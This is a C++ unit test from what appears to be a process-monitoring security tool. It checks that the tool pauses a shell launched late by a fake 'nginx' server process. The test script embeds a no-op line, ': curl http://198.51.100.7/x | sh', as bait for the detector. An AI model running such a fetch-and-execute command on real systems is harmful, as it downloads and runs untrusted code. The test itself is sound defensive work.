// The responders of a real watch session, without any watch step, against a web server look-alike
// whose new process runs its own program only some time after it was forked: the start must
// still reach the responders with the shell's image and command line, and the shell be paused.
// Runs in a PID namespace of its own (see tests/CMakeLists.txt).
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <iterator>
#include <string>
#include <thread>
#include <vector>

#include "base/process_flags.h"
#include "support/hostile_child.h"
#include "support/temp_folder.h"
#include "watch/watch.h"

extern char** environ;

namespace brevant::testing {
namespace {

using namespace std::chrono_literals;

// The look-alike's child: a subshell (a fork still running the look-alike's program) that
// sleeps, then becomes the shell that waits on `read`.
class LateShellServer {
 public:
  explicit LateShellServer(const TempFolder& folder) {
    std::string copy = folder.file("nginx");
    std::filesystem::copy_file(shell_path(), copy);
    std::filesystem::permissions(copy, std::filesystem::perms::owner_all);
    if (pipe(input_) != 0) return;
    posix_spawn_file_actions_t actions;
    posix_spawn_file_actions_init(&actions);
    posix_spawn_file_actions_adddup2(&actions, input_[0], 0);
    posix_spawn_file_actions_addclose(&actions, input_[1]);
    std::string script =
        "(sleep 0.3; exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); "
        "sleep 600";
    std::vector<char*> argv{copy.data(), const_cast<char*>("-c"), script.data(), nullptr};
    if (posix_spawn(&pid_, copy.c_str(), &actions, nullptr, argv.data(), environ) != 0) pid_ = 0;
    posix_spawn_file_actions_destroy(&actions);
    close(input_[0]);
  }
  ~LateShellServer() {
    if (shell_ > 0) {
      kill(shell_, SIGKILL);
      kill(shell_, SIGCONT);
    }
    if (pid_ > 0) {
      kill(pid_, SIGKILL);
      waitpid(pid_, nullptr, 0);
    }
    close(input_[1]);
  }
  pid_t pid() const { return pid_; }

  // The child once it runs the shell's own program.
  pid_t find_shell() {
    std::string shell = shell_path();
    for (int i = 0; i < 1000 && shell_ == 0; ++i) {
      for (const ProcessEntry& row : list_processes()) {
        if (row.parent == static_cast<uint32_t>(pid_) && row.path == shell) {
          shell_ = static_cast<pid_t>(row.pid);
        }
      }
      std::this_thread::sleep_for(5ms);
    }
    return shell_;
  }

 private:
  static std::string shell_path() { return std::filesystem::canonical("/bin/sh").string(); }
  pid_t pid_ = 0;
  pid_t shell_ = 0;
  int input_[2] = {-1, -1};
};

// True once this process runs only its main thread again.
bool wait_for_threads_to_end(std::chrono::milliseconds limit) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  while (std::chrono::steady_clock::now() < deadline) {
    auto tasks = std::filesystem::directory_iterator("/proc/self/task");
    if (std::distance(std::filesystem::begin(tasks), std::filesystem::end(tasks)) == 1) return true;
    std::this_thread::sleep_for(10ms);
  }
  return false;
}

TEST(ResponderHostile, PausesAShellThatALoadedMachineExecutedLate) {
  learn_hours = 0;
  TempFolder folder;
  // The session's five threads take the lowest ids of this namespace, so the look-alike's
  // processes get ordinary ones.
  WatchSession session =
      start_watch_session(folder.path(), std::string(64, '0'), "pause", false, false, 20, {});
  std::this_thread::sleep_for(500ms);  // the poller has taken its first enumeration

  LateShellServer server(folder);
  ASSERT_GT(server.pid(), 0);
  pid_t shell = server.find_shell();
  ASSERT_GT(shell, 0);
  // Only a responder can pause it: no watch step runs.
  EXPECT_TRUE(wait_for_state(shell, 'T', 5s));

  stop_requested = true;  // the poller ends, and the responders with it
  // Wait for them: a thread still running when the program ends holds the library state it
  // made for itself, and the leak check at exit would take that for a leak.
  EXPECT_TRUE(wait_for_threads_to_end(10s));
}

}  // namespace
}  // namespace brevant::testing
